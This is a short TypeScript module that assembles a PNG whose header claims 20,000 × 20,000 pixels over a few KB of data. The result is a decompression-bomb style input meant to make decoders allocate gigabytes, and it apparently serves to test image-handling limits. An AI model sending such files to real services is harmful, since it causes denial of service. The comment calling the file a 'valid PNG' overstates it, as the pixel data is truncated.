/*
 * Assembles a PNG in memory, chunk by chunk, with the picture's dimensions written by hand into
 * its header.
 */
import { crc32, deflateSync } from 'node:zlib';

function pngChunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
  const crc = Buffer.alloc(4);
  // The checksum covers type and data, not the length.
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}

/** A valid PNG of a few KB that says 20,000 × 20,000 pixels: decoding it would take gigabytes. */
export function pngBomb(): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(20_000, 0);
  header.writeUInt32BE(20_000, 4);
  // Eight-bit RGB: 20,000 × 20,000 × 3 bytes makes 1.2 GB of pixels.
  header.set([8, 2, 0, 0, 0], 8);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    pngChunk('IHDR', header),
    pngChunk('IDAT', deflateSync(Buffer.alloc(1_000_000))),
    pngChunk('IEND', Buffer.alloc(0)),
  ]);
}
